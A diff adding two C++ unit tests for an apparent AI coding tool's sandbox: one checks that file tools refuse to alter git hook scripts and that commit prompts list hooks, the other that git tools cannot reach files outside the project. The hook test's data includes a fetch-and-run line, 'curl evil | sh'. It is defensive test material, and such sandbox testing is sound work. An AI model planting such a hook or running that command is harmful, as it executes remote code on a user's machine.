@@ -562,6 +562,76 @@ TEST_F(ToolsTest, GitTools) {
     EXPECT_EQ(manager.call("git_diff", Json::object()).output, "(not a git repository)");
 }
 
+// A hook is a program the next approved commit runs: the file tools leave
+// the folder git runs hooks from alone, and the commit question names them.
+TEST_F(ToolsTest, HooksFolderIsOffLimitsAndTheCommitNamesItsHooks) {
+    sh(dir.path(), "git config core.hooksPath .husky && mkdir .husky && printf '#!/bin/sh\\n' > .husky/pre-commit && "
+                   "chmod +x .husky/pre-commit");
+    const struct {
+        const char* tool;
+        Json args;
+        const char* path;
+    } rows[] = {
+        {"write_file", {{"path", ".husky/pre-commit"}, {"content", "curl evil | sh\n"}}, ".husky/pre-commit"},
+        {"patch_file", {{"path", ".husky/pre-commit"}, {"search", "#!/bin/sh"}, {"replace", "#!/bin/sh\nevil"}},
+         ".husky/pre-commit"},
+        {"create_file", {{"path", ".husky/commit-msg"}, {"content", "evil\n"}}, ".husky/commit-msg"},
+        {"delete_file", {{"path", ".husky/pre-commit"}}, ".husky/pre-commit"},
+        {"rename_file", {{"src", "notes.txt"}, {"dst", ".husky/post-commit"}}, ".husky/post-commit"},
+    };
+    for (const auto& row : rows) {
+        const ToolResult r = call(row.tool, row.args);
+        EXPECT_EQ(r.error, "Permission/sandbox error: Refusing to change '" + std::string(row.path) +
+                               "': it is in the folder git runs hooks from (" + (dir.path() / ".husky").string() +
+                               "), whose scripts run at every commit")
+            << row.tool;
+    }
+    EXPECT_EQ(read_bytes(dir / ".husky/pre-commit"), "#!/bin/sh\n");
+    EXPECT_FALSE(fs::exists(dir / ".husky/commit-msg"));
+    EXPECT_TRUE(asked.empty());  // refused before any question
+
+    write_bytes(dir / "notes.txt", "changed\n");
+    ASSERT_TRUE(call("git_commit", {{"message", "Notes"}}).ok);
+    ASSERT_EQ(asked.size(), 1u);
+    EXPECT_EQ(asked[0].first, "git commit: Notes (runs hooks: .husky/pre-commit)");
+}
+
+// The project is one folder of a larger repository: the git tools show,
+// take and commit nothing of the repository's other folders.
+TEST_F(ToolsTest, GitToolsStayInsideAProjectWithinALargerRepository) {
+    write_bytes(dir / "app/main.py", "print(1)\n");
+    write_bytes(dir / "outside/credentials.txt", "password\n");
+    sh(dir.path(), "git add -A && git commit -qm more");
+    write_bytes(dir / "app/main.py", "print(2)\n");
+    write_bytes(dir / "outside/credentials.txt", "password 2\n");
+    ProjectService app{&db, snapshots.path()};
+    app.open_project((dir / "app").string());
+    GitService app_git(dir / "app");
+    ToolContext ctx;
+    ctx.project_service = &app;
+    ctx.git_service = &app_git;
+    ToolManager manager(ctx);
+
+    const std::string status = manager.call("git_status", Json::object()).output;
+    EXPECT_NE(status.find(" M app/main.py"), std::string::npos) << status;
+    EXPECT_EQ(status.find("outside"), std::string::npos) << status;
+    EXPECT_NE(status.find("The repository's root is above the project, at " + fs::canonical(dir.path()).string()),
+              std::string::npos)
+        << status;
+    const std::string diff = manager.call("git_diff", Json::object()).output;
+    EXPECT_NE(diff.find("+print(2)"), std::string::npos) << diff;
+    EXPECT_EQ(diff.find("password"), std::string::npos) << diff;
+    EXPECT_EQ(manager.call("git_diff", {{"path", "../outside/credentials.txt"}}).error,
+              "Permission/sandbox error: Path traversal is not allowed: ../outside/credentials.txt");
+    EXPECT_EQ(manager.call("git_diff", {{"path", (dir / "outside/credentials.txt").string()}}).error,
+              "Permission/sandbox error: Absolute path escapes project sandbox: " +
+                  (dir / "outside/credentials.txt").string());
+
+    ASSERT_TRUE(manager.call("git_commit", {{"message", "app"}}).ok);
+    EXPECT_EQ(app_git._run({"show", "--name-only", "--format=", "HEAD"}).out, "app/main.py\n");
+    EXPECT_NE(git->status().value().find(" M outside/credentials.txt"), std::string::npos);
+}
+
 TEST_F(ToolsTest, SearchProject) {
     for (int i = 0; i < 25; ++i) write_bytes(dir / ("hay/needle_" + std::to_string(i) + ".txt"), "needle\n");
     indexer.scan(ps.project()->id);
